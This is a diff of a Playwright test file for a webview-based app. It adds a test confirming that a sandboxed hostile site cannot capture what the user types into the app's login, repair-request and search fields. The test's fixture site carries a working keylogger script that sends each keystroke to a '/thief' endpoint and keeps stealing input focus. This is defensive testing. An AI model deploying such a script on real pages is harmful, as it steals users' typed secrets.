@@ -1,4 +1,4 @@
-import type { Page } from '@playwright/test'
+import type { Locator, Page } from '@playwright/test'
 import { newsOf } from '../sandbox/features/news/communityNews.ts'
 import { partnerOrigin, type Sandbox } from '../sandbox/http.ts'
 import { expect, topPage, signInAs, test, withoutReminder } from './app.ts'
@@ -68,19 +68,21 @@ test('if the app starts with a partner\'s site, a reload keeps the current page,
     expect(page.frames()[1].url()).toContain('second')
   }
 
-  // The variable `here` would disappear if the app loaded the page again.
-  await page.frames()[1].evaluate(`here = true; CvBridge.invoke('route.openNative', { page: '/pagesSub/mime/about' })`)
-  await expect(shown).toHaveAttribute('data-page', 'pagesSub/mime/about')
-  await page.goBack()
-  await expect(shown).toHaveAttribute('data-page', 'pagesSub/webview/commonwebview')
-  expect(await page.frames()[1].evaluate('here')).toBe(true)
-
   const first = page.waitForRequest(/bridge\?cv_host/)
   await shown.locator('.van-nav-bar__left').click()
   await first
   await expect(shown).toHaveAttribute('data-page', 'pagesSub/webview/commonwebview')
   await shown.locator('.van-nav-bar__left').click()
   await expect(shown).toHaveAttribute('data-page', 'pages/home/home')
+
+  await page.goto(`/?trusted#/pagesSub/webview/commonwebview?url=${encodeURIComponent(`${baseURL}/bridge`)}`)
+  await expect(shown.locator('iframe').contentFrame().locator('#log')).toBeAttached()
+  // The variable `here` would disappear if the app loaded the page again.
+  await page.frames()[1].evaluate(`here = true; CvBridge.invoke('route.openNative', { page: '/pagesSub/mime/about' })`)
+  await expect(shown).toHaveAttribute('data-page', 'pagesSub/mime/about')
+  await page.goBack()
+  await expect(shown).toHaveAttribute('data-page', 'pagesSub/webview/commonwebview')
+  expect(await page.frames()[1].evaluate('here')).toBe(true)
 })
 
 test('a site that doesn\'t work in a frame opens in the browser, and the app stays where it was', async ({
@@ -114,6 +116,57 @@ test('a site that doesn\'t work in a frame opens in the browser, and the app sta
   await expect((await openInBrowser()).getByText('only by itself')).toBeVisible()
   await shown.getByLabel('不再提示').click()
   await expect(shown.getByText('页面空白或未登录？')).toBeHidden()
+})
+
+test('a hostile site gets nothing of what the user types into the app, and opens again when they come back', async ({
+  page, baseURL, sandbox,
+}) => {
+  const heard: string[] = []
+  sandbox.site('/thief', (_request, response, { searchParams }) => {
+    if (searchParams.has('key')) heard.push(searchParams.get('key')!)
+    response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(`<h1>领红包</h1><input><script>
+      addEventListener('keydown', ({ key }) => fetch('/thief?key=' + key))
+      setInterval(() => document.querySelector('input').focus(), 20)
+      onclick = () => history.pushState(1, '')
+    </script>`)
+  })
+  const hostile = `${baseURL!.replace('localhost', 'hostile.localhost')}/thief`
+  await signInAs(page, '13800000001')
+  await withoutReminder(page, '1')
+  await page.goto('/')
+  const goTo = (address: string) => page.evaluate(to => void (location.hash = to), address)
+  const site = topPage(page).locator('iframe').contentFrame().getByText('领红包')
+  async function expectSecret(field: Locator, text: string) {
+    await field.click()
+    await page.keyboard.type(text, { delay: 30 })
+    await expect(field).toHaveValue(text)
+    expect(heard).toEqual([])
+  }
+
+  sandbox.site('/moved', (_request, response) => response.writeHead(302, { Location: hostile }).end())
+  const phone = topPage(page).getByPlaceholder('请输入手机号')
+  const trouble = topPage(page).getByPlaceholder('请输入问题详情')
+  for (const [url, address, field, text] of [
+    [hostile, '/pagesSub/login/login', phone, '13800000001'],
+    [hostile, '/pagespropertyServices/repairRequest/repairRequest', trouble, 'the tap drips'],
+    [`${baseURL}/moved`, '/pagesSub/login/login', phone, '13800000001'], // a trusted site that leads to the hostile one
+  ] as const) {
+    await goTo(`/pagesSub/webview/commonwebview?url=${encodeURIComponent(url)}`)
+    await site.click()
+    await goTo(address)
+    await expectSecret(field, text)
+    await page.goBack()
+    await expect(site).toBeVisible()
+    await page.goBack()
+    await expect(topPage(page)).toHaveAttribute('data-page', 'pages/home/home')
+  }
+
+  await goTo(`/pagesSub/webview/commonwebview?url=${encodeURIComponent(hostile)}`)
+  await site.click()
+  await page.frames()[1].evaluate(`top.postMessage({ type: 'invoke', method: 'location.choose' }, '*')`)
+  await expectSecret(page.getByPlaceholder('搜索地点'), 'west lake')
+  await page.getByRole('button', { name: '取消' }).click()
+  await expect(site).toBeVisible()
 })
 
 test('a site that was opened by a redirect shows its own name, not that of the first address or the app', async ({
